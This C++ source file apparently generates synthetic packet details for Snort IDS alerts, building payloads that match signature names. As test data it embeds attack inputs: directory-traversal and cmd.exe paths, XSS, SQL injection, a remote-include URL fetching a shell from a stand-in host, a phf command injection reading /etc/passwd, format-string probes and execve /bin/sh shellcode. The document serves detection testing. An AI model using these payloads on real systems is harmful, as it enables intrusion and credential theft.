/*
 * Invents the packet details behind an alert: header fields, IP and TCP options, and a payload
 * that suits its signature. The DetailMaker constructor sorts the catalog's signatures into
 * payload kinds by protocol and name. Make then picks one of four variants for an alert, takes its
 * payload from Cached or builds port-scan text on the spot, and computes the lengths last, because
 * they depend on the options and payload chosen before. Cached builds a payload once through Http,
 * Shellcode, TextFor or IcmpData and keeps it encoded, so alerts that agree on signature, port,
 * variant and encoding share one string.
 */
#include "Details.h"

#include "Random.h"

#include <string_view>

namespace snortgen {

namespace {

// A byte string written as a literal, embedded NULs included: its length is the literal's, never a
// count written beside it.
template <std::size_t N> std::string Bytes(const char (&literal)[N]) { return std::string(literal, N - 1); }

// kNone means no payload at all, and kPortscan means a text made afresh for each alert; the other
// kinds go through Cached.
enum Kind { kNone, kHttp, kShellcode, kText, kIcmp, kPortscan, kRawData };

bool Has(std::string_view name, std::string_view part) { return name.find(part) != std::string_view::npos; }
// Searching backwards from position 0 can match at the start alone, so this tests a prefix without
// scanning the name.
bool Starts(std::string_view name, std::string_view part) { return name.rfind(part, 0) == 0; }

// The first match wins, so the order matters. Port scans are picked out before the Raw test, which
// would otherwise give them random bytes. A WEB- rule about an overflow stays an HTTP request, and
// a DOS rule about one gets shellcode rather than no payload. Matching is case-sensitive.
int KindOf(const Signature& s)
{
    const std::string_view n = s.name;
    if (s.proto == Proto::ICMP)
        return kIcmp;
    if (Starts(n, "(portscan)"))
        return kPortscan;
    if (s.proto == Proto::Raw)
        return kRawData;
    if (Starts(n, "WEB-") || Starts(n, "(http_inspect)") || Has(n, "User Agent") || Has(n, "User-Agent") ||
        Has(n, "Nikto") || Has(n, "sqlmap") || Has(n, "HTTP request") || Has(n, "announce") || Has(n, "Zeus") ||
        Has(n, "checkin") || Has(n, "Google Desktop") || Has(n, "download"))
        return kHttp;
    if (Starts(n, "SHELLCODE") || Starts(n, "EXPLOIT") || Has(n, "overflow") || Has(n, "exploit") || Has(n, "Worm") ||
        Has(n, "worm"))
        return kShellcode;
    if (Starts(n, "SCAN ") || Starts(n, "BAD-TRAFFIC") || Starts(n, "DOS ") || Starts(n, "(spp_stream5)") ||
        Starts(n, "(snort_decoder)") || Starts(n, "(spp_frag3)"))
        return kNone; // the packet itself is the finding: flags, lengths, fragments
    return kText;
}

// Http indexes this list and the next modulo 4, so both need four entries.
const char* const kHosts[] = {"www.example.com", "intranet.corp.example", "shop.example.net", "10.0.0.80"};
const char* const kAgents[] = {
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0 Safari/537.36",
    "curl/7.88.1", "Mozilla/5.00 (Nikto/2.1.6) (Evasions:None) (Test:000003)", "python-requests/2.31.0"};

std::string Lower(std::string_view s)
{
    std::string out(s);
    for (char& c : out)
        if (c >= 'A' && c <= 'Z')
            c = static_cast<char>(c - 'A' + 'a');
    return out;
}

// The word of a rule name that names what was asked for ("phf", "cmd.exe", "admin.php").
std::string Target(std::string_view name)
{
    // The first word is the rule's category and is skipped. A later word with a dot or slash wins
    // and keeps its case; failing that, the first remaining word is lowered. "WEB-PHP admin.php
    // access" gives "admin.php" and "WEB-CGI phf access" gives "phf".
    const std::size_t space = name.find(' ');
    std::string_view rest = space == std::string_view::npos ? name : name.substr(space + 1);
    std::string_view first = rest.substr(0, rest.find(' '));
    for (std::size_t at = 0; at < rest.size();) {
        std::size_t end = rest.find(' ', at);
        if (end == std::string_view::npos)
            end = rest.size();
        std::string_view word = rest.substr(at, end - at);
        if (Has(word, ".") || Has(word, "/"))
            return std::string(word);
        at = end + 1;
    }
    return Lower(first);
}

std::string HttpPath(const Signature& s)
{
    const std::string_view n = s.name;
    // The tests run from specific to general: "unicode directory traversal" must be caught here,
    // before the plain "directory traversal" below. This path ends in a backslash, which survives
    // ASCII encoding and is why the loader escapes payloads.
    if (Has(n, "cmd.exe") || Has(n, "unicode directory traversal"))
        return "/scripts/..%c0%af../winnt/system32/cmd.exe?/c+dir+c:\\";
    if (Has(n, "/etc/passwd") || Has(n, "directory traversal"))
        return "/index.php?file=../../../../etc/passwd";
    if (Has(n, "cross site scripting"))
        return "/search?q=%3Cscript%3Ealert(document.cookie)%3C/script%3E";
    if (Has(n, "remote include") || Has(n, "remote file include"))
        return "/index.php?page=http://203.0.113.7/shell.txt?";
    if (Has(n, "union select") || Has(n, "injection"))
        return "/item.php?id=1%20UNION%20SELECT%20user,password%20FROM%20users--";
    if (Starts(n, "WEB-CGI"))
        return "/cgi-bin/" + Target(n) + "?Qalias=x%0a/bin/cat%20/etc/passwd";
    // A target that starts with a slash is already a path, one with a dot is taken as a file and
    // anything else as a directory, so "admin.php" becomes "/admin.php" and "foo" becomes "/foo/".
    const std::string target = Target(n);
    if (target.find('/') == 0)
        return target;
    if (Has(target, "."))
        return "/" + target;
    return "/" + target + "/";
}

std::string Http(const Signature& s, int variant)
{
    const bool post = Has(s.name, "post") || Has(s.name, "upload") || Has(s.name, "xmlrpc");
    // Shifting the agent by one against the host pairs each host with a differently numbered
    // agent.
    std::string r = std::string(post ? "POST " : "GET ") + HttpPath(s) + " HTTP/1.1\r\nHost: " + kHosts[variant % 4] +
                    "\r\nUser-Agent: " + kAgents[(variant + 1) % 4] + "\r\nAccept: */*\r\n";
    // Tested before post, so a chunked request carries no Content-Length. The chunk announces
    // nearly 4 GiB and 40 bytes follow.
    if (Has(s.name, "chunked"))
        r += "Transfer-Encoding: chunked\r\n\r\nFFFFFFF0\r\n" + std::string(40, 'A');
    else if (post)
        r += "Content-Type: application/x-www-form-urlencoded\r\nContent-Length: 27\r\n\r\nuser=admin&pass=%27+OR+1=1";
    else
        r += "Connection: close\r\n\r\n";
    return r;
}

// A NOP sled, a classic decoder-like stub and filler, as exploit traffic looks.
std::string Shellcode(int variant, Random& rng)
{
    // The length grows with the variant, from 24 to 48 bytes; with the 30, 16 and 4 bytes added
    // below, a payload has 74 to 98 bytes.
    std::string b(static_cast<std::size_t>(24 + 8 * variant), '\x90');
    static const unsigned char kStub[] = {0x31, 0xc0, 0x50, 0x68, 0x2f, 0x2f, 0x73, 0x68, 0x68, 0x2f,
                                          0x62, 0x69, 0x6e, 0x89, 0xe3, 0x50, 0x53, 0x89, 0xe1, 0xb0,
                                          0x0b, 0xcd, 0x80, 0xeb, 0xfe, 0xe8, 0xd9, 0xff, 0xff, 0xff};
    b.append(reinterpret_cast<const char*>(kStub), sizeof kStub);
    for (int i = 0; i < 16; ++i)
        b.push_back(static_cast<char>(rng.Below(256)));
    b += std::string(4, '\x41');
    return b;
}

std::string DnsQuery(int variant)
{
    static const char* const kNames[] = {"www.example.com", "update.windows.example", "x7f3a9.badhost.example.cn",
                                         "mail.corp.example"};
    // The twelve-byte DNS header: an id that differs by variant, the recursion-desired flag, one
    // question and no other records. The array form keeps the zero bytes, which a plain string
    // literal would end at.
    std::string q = {'\x1a', static_cast<char>(0x2b + variant),
                     '\x01', '\x00',
                     '\x00', '\x01',
                     '\x00', '\x00',
                     '\x00', '\x00',
                     '\x00', '\x00'};
    std::string_view name = kNames[variant % 4];
    for (std::size_t at = 0; at <= name.size();) {
        std::size_t dot = name.find('.', at);
        if (dot == std::string_view::npos)
            dot = name.size();
        q.push_back(static_cast<char>(dot - at));
        q.append(name.substr(at, dot - at));
        at = dot + 1;
    }
    // The first zero ends the name and the second is the high byte of the query type, which is TXT
    // for variant 2 and A otherwise. The class IN follows.
    q += Bytes("\x00\x00") + (variant == 2 ? Bytes("\x10") : Bytes("\x01"));
    q += Bytes("\x00\x01");
    return q;
}

// What a client sends to the service the rule is about.
std::string TextFor(const Signature& s, int dport, int variant, Random& rng)
{
    const std::string_view n = s.name;
    // Rules about an overflow get a run of 64 to 112 letters; for others the filler is empty,
    // which several cases below test.
    const std::string filler(static_cast<std::size_t>(Has(n, "overflow") ? 64 + 16 * variant : 0), 'A');
    // The port picks the protocol spoken. Ports without a case, and the -1 passed for raw packets,
    // fall through to the random bytes at the end.
    switch (dport) {
    case 21:
        return (Has(n, "SITE EXEC")   ? "SITE EXEC %p%p%p%p\r\n"
                : Has(n, "anonymous") ? "USER anonymous\r\n"
                                      : "USER ") +
               filler + (filler.empty() ? "" : "\r\n");
    case 23: return Bytes("\xff\xfb\x18\xff\xfb\x1f\xff\xfd\x03root\r\n");
    case 25:
        return Has(n, "EXPN") ? "EXPN root\r\n"
                              : "HELO mail.example.net\r\nMAIL FROM: <" + filler + "@example.net>\r\n";
    case 110: return "USER " + (filler.empty() ? std::string("admin") : filler) + "\r\nPASS %n%n%n\r\n";
    case 22: return "SSH-2.0-libssh_0.6.0\r\n";
    case 6667: return "NICK bot" + std::to_string(variant) + "\r\nUSER bot 0 * :bot\r\nJOIN #ops\r\n";
    case 6881:
        // The literal is split because B is a hex digit and would be read as part of the escape.
        return std::string("\x13"
                           "BitTorrent protocol") +
               std::string(8, '\0');
    case 445:
    case 139:
        return Bytes("\x00\x00\x00\x54\xffSMBr\x00\x00\x00\x00\x18\x53\xc8") + std::string(20, '\0') +
               "\x02NT LM 0.12\x00\x02SMB 2.002";
    case 3389: return Bytes("\x03\x00\x00\x2b\x26\xe0\x00\x00\x00\x00\x00") + "Cookie: mstshash=administrator\r\n";
    case 53: return DnsQuery(variant);
    case 161: return Bytes("\x30\x26\x02\x01\x01\x04\x06public\xa0\x19\x02\x04\x12\x34\x56\x78");
    case 69: return Bytes("\x00\x01/etc/passwd\x00octet\x00");
    case 5060:
        return "OPTIONS sip:100@10.0.0.5 SIP/2.0\r\nVia: SIP/2.0/UDP 203.0.113.9:5060\r\nUser-Agent: "
               "friendly-scanner\r\n\r\n";
    case 1900:
        return "M-SEARCH * HTTP/1.1\r\nHOST: 239.255.255.250:1900\r\nMAN: \"ssdp:discover\"\r\nST: ssdp:all\r\n\r\n";
    case 514: return "<34>Oct 11 22:14:15 gw su: 'su root' failed for lonvick on /dev/pts/8";
    }
    // The generator is seeded from the cache key, so these bytes are random in look but the same
    // on each run.
    std::string b;
    for (int i = 0; i < 24 + 8 * variant; ++i)
        b.push_back(static_cast<char>(rng.Below(256)));
    return b;
}

std::string IcmpData(int type, int variant)
{
    // Echo request and reply carry ping data, 32 bytes in the Windows form and 48 in the Unix
    // form. Other types get the fixed 28 bytes below: a 20-byte IP header and eight more.
    if (type == 8 || type == 0) {
        if (variant % 2 == 0)
            return "abcdefghijklmnopqrstuvwabcdefghi"; // what Windows ping sends
        std::string b = {'\x65', '\x9a', '\x2f', '\x00', '\x00', '\x00', '\x00', '\x00'};
        for (int i = 0x10; i < 0x38; ++i)
            b.push_back(static_cast<char>(i)); // and Unix ping
        return b;
    }
    // An error carries the original IP header and the first eight bytes after it.
    return Bytes("\x45\x00\x00\x3c\x1c\x46\x40\x00\x40\x06\xb1\xe6\x0a\x00\x00\x05\xcb\x00\x71\x09"
                 "\x9c\x40\x00\x50\x3a\x1b\x4c\x2d");
}

const char kHexDigits[] = "0123456789ABCDEF";
const char kBase64Digits[] = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";

// The highest byte comes first: 0xcb007109 gives 203.0.113.9.
std::string Dotted(std::uint32_t a)
{
    return std::to_string(a >> 24) + "." + std::to_string((a >> 16) & 255) + "." + std::to_string((a >> 8) & 255) +
           "." + std::to_string(a & 255);
}

// Options of an ASCII sensor are written in hex, since the ASCII form turns unprintable bytes into
// dots. The length counts raw bytes: the two bytes of an MSS have length 2 and become "05B4".
Option MakeOption(int proto, int code, const std::string& bytes, int encoding)
{
    return {proto, code, static_cast<int>(bytes.size()), Encode(bytes, encoding == kBase64 ? kBase64 : kHex)};
}

} // namespace

std::string Encode(const std::string& bytes, int encoding)
{
    std::string out;
    switch (encoding) {
    case kBase64:
        out.reserve((bytes.size() + 2) / 3 * 4);
        for (std::size_t i = 0; i < bytes.size(); i += 3) {
            // Going through unsigned char keeps bytes from 0x80 up from being sign-extended into
            // the neighbouring bits. The two bytes 05 B4 give "BbQ=", with one padding sign for
            // the missing third byte.
            std::uint32_t v = static_cast<unsigned char>(bytes[i]) << 16;
            if (i + 1 < bytes.size())
                v |= static_cast<unsigned char>(bytes[i + 1]) << 8;
            if (i + 2 < bytes.size())
                v |= static_cast<unsigned char>(bytes[i + 2]);
            out.push_back(kBase64Digits[v >> 18]);
            out.push_back(kBase64Digits[(v >> 12) & 63]);
            out.push_back(i + 1 < bytes.size() ? kBase64Digits[(v >> 6) & 63] : '=');
            out.push_back(i + 2 < bytes.size() ? kBase64Digits[v & 63] : '=');
        }
        break;
    case kAscii:
        // One character per byte, so the length is kept but unprintable bytes are lost.
        for (char c : bytes)
            out.push_back(c >= 0x20 && c <= 0x7e ? c : '.');
        break;
    default:
        out.reserve(bytes.size() * 2);
        for (char c : bytes) {
            out.push_back(kHexDigits[static_cast<unsigned char>(c) >> 4]);
            out.push_back(kHexDigits[static_cast<unsigned char>(c) & 15]);
        }
    }
    return out;
}

// fKind runs parallel to catalog.signatures, so an alert's signature index finds its kind without
// matching names again.
DetailMaker::DetailMaker(const Catalog& catalog) : fCatalog(catalog)
{
    for (const Signature& s : catalog.signatures)
        fKind.push_back(KindOf(s));
}

// Make stores a pointer to the string returned here, so a cache entry must neither move nor be
// erased while a Details refers to it.
const std::string& DetailMaker::Cached(int signature, int dport, int variant, int encoding, const Alert& a)
{
    // The signature sits above bit 32, the port in bits 8 to 23, the variant in bits 2 and 3 and
    // the encoding in the lowest two. Signature 5, port 80, variant 2 and encoding 1 give
    // 0x500005009. A fifth variant or encoding would need wider fields.
    const std::uint64_t key = (static_cast<std::uint64_t>(signature) << 32) | (static_cast<std::uint64_t>(dport) << 8) |
                              static_cast<std::uint64_t>(variant << 2 | encoding);
    auto it = fCache.find(key);
    if (it != fCache.end())
        return it->second;
    const Signature& s = fCatalog.signatures[static_cast<std::size_t>(signature)];
    Random rng(key * 0x9e3779b97f4a7c15ULL + 17);
    std::string bytes;
    // UDP traffic to port 53 is a DNS query whatever the rule's name suggests, even one sorted as
    // HTTP.
    const int kind = a.proto == Proto::UDP && dport == 53 ? kText : fKind[static_cast<std::size_t>(signature)];
    switch (kind) {
    case kHttp: bytes = Http(s, variant); break;
    // On port 80 the shellcode rides behind a complete HTTP request.
    case kShellcode: bytes = dport == 80 ? Http(s, variant) + Shellcode(variant, rng) : Shellcode(variant, rng); break;
    case kText: bytes = TextFor(s, dport, variant, rng); break;
    case kIcmp: bytes = IcmpData(a.icmpType, variant); break;
    case kRawData: bytes = TextFor(s, -1, variant, rng); break;
    }
    return fCache.emplace(key, Encode(bytes, encoding)).first->second;
}

void DetailMaker::Make(const Alert& a, int encoding, Details* d)
{
    // Drawn from the alert itself, so the same alert has the same details in any writer.
    Random rng(static_cast<std::uint64_t>(a.sid) * 0x100000001b3ULL ^
               static_cast<std::uint64_t>(a.cid) * 0x9e3779b97f4a7c15ULL ^ static_cast<std::uint64_t>(a.signature));
    // Later values depend on the draws before them, so a new draw in between changes the details
    // of existing alerts.
    const int variant = static_cast<int>(rng.Below(4));
    const int kind = fKind[static_cast<std::size_t>(a.signature)];
    // The caller may reuse one Details for many alerts, so leftovers of the previous one are
    // cleared first.
    d->options.clear();
    d->payload = nullptr;
    d->ownPayload.clear();
    static const int kTos[] = {0, 0, 0, 0, 0, 0x10, 0x08, 0xb8};
    d->ipTos = kTos[rng.Below(8)];
    // TCP packets get the don't-fragment bit without a draw; of the others about one in three has
    // it.
    d->ipFlags = a.proto == Proto::TCP || rng.Below(3) == 0 ? 2 : 0;
    d->ipHlen = 5;
    d->tcpOff = 5;
    d->tcpUrp = 0;
    d->tcpFlags = a.tcpFlags;

    // Now and then a record-route option, as a traceroute-ish tool sets it.
    if (rng.Below(40) == 0) {
        // Ten data bytes plus the type and length bytes make 12, three 32-bit words, which raises
        // the header from 5 words to 8.
        d->options.push_back(
            MakeOption(0, 7, Bytes("\x08\xc0\xa8\x01\x01\x00\x00\x00") + std::string(2, '\0'), encoding));
        d->ipHlen = 8;
    }

    std::size_t payloadSize = 0;
    if (kind == kPortscan) {
        // Drawn once and used twice, so the connection and port counts agree.
        const int count = static_cast<int>(rng.Between(5, 60));
        const std::string text = "Priority Count: " + std::to_string(rng.Between(1, 9)) +
                                 "\nConnection Count: " + std::to_string(count) +
                                 "\nIP Count: 1\nScanner IP Range: " + Dotted(a.src) + ":" + Dotted(a.src) +
                                 "\nPort/Proto Count: " + std::to_string(count) +
                                 "\nPort/Proto Range: " + std::to_string(rng.Between(1, 1024)) + ":" +
                                 std::to_string(rng.Between(1025, 65535)) + "\n";
        payloadSize = text.size();
        d->ownPayload = Encode(text, encoding);
        // The pointer leads into the same object, so a copied Details would still point at the
        // original's text.
        d->payload = &d->ownPayload;
    } else if (kind != kNone) {
        d->payload = &Cached(a.signature, a.proto == Proto::Raw ? 0 : a.dport, variant, encoding, a);
        const std::string& p = *d->payload;
        // The cache holds encoded text, so the raw size is worked back from it. A 74-byte payload
        // is 100 base64 characters ending in one padding sign: 100 / 4 * 3 - 1 = 74.
        payloadSize = encoding == kHex ? p.size() / 2 : encoding == kBase64 ? p.size() / 4 * 3 : p.size();
        if (encoding == kBase64)
            payloadSize -= static_cast<std::size_t>(!p.empty() && p.back() == '=') +
                           static_cast<std::size_t>(p.size() > 1 && p[p.size() - 2] == '=');
    }

    switch (a.proto) {
    case Proto::TCP:
        // This replaces the alert's own flags, so the SYN options below go to segments without a
        // payload.
        if (d->payload != nullptr)
            d->tcpFlags = 0x18; // data travels with PSH ACK
        if ((d->tcpFlags & 0x12) == 0x02) {
            // A SYN names what the client can do: MSS, SACK permitted, time stamps, window scale.
            d->options.push_back(MakeOption(6, 2, Bytes("\x05\xb4"), encoding));
            d->options.push_back(MakeOption(6, 4, std::string(), encoding));
            d->options.push_back(MakeOption(6, 8, Bytes("\x00\x9a\x4e\x21\x00\x00\x00\x00"), encoding));
            d->options.push_back(MakeOption(6, 1, std::string(), encoding));
            d->options.push_back(MakeOption(6, 3, Bytes("\x07"), encoding));
            // The five options take 4, 2, 10, 1 and 3 bytes on the wire, 20 in all, so five words
            // join the basic five.
            d->tcpOff = 10;
        } else if ((d->tcpFlags & 0x10) && rng.Below(2) == 0) {
            d->options.push_back(MakeOption(6, 1, std::string(), encoding));
            d->options.push_back(MakeOption(6, 1, std::string(), encoding));
            d->options.push_back(MakeOption(6, 8, Bytes("\x00\x9a\x4e\x21\x1b\x3c\x77\x10"), encoding));
            // Two one-byte paddings and a ten-byte time stamp make 12 bytes, or three more words.
            d->tcpOff = 8;
        }
        if (d->tcpFlags & 0x20)
            d->tcpUrp = static_cast<int>(rng.Between(1, 1024));
        d->ipLen = d->ipHlen * 4 + d->tcpOff * 4 + static_cast<int>(payloadSize);
        break;
    case Proto::UDP:
        // Set for UDP alone. A 33-byte DNS query gives 41 here and, with a plain 20-byte IP
        // header, an ipLen of 61.
        d->udpLen = 8 + static_cast<int>(payloadSize);
        d->ipLen = d->ipHlen * 4 + d->udpLen;
        break;
    case Proto::ICMP: d->ipLen = d->ipHlen * 4 + 8 + static_cast<int>(payloadSize); break;
    case Proto::Raw: d->ipLen = d->ipHlen * 4 + static_cast<int>(payloadSize); break;
    }
}

} // namespace snortgen
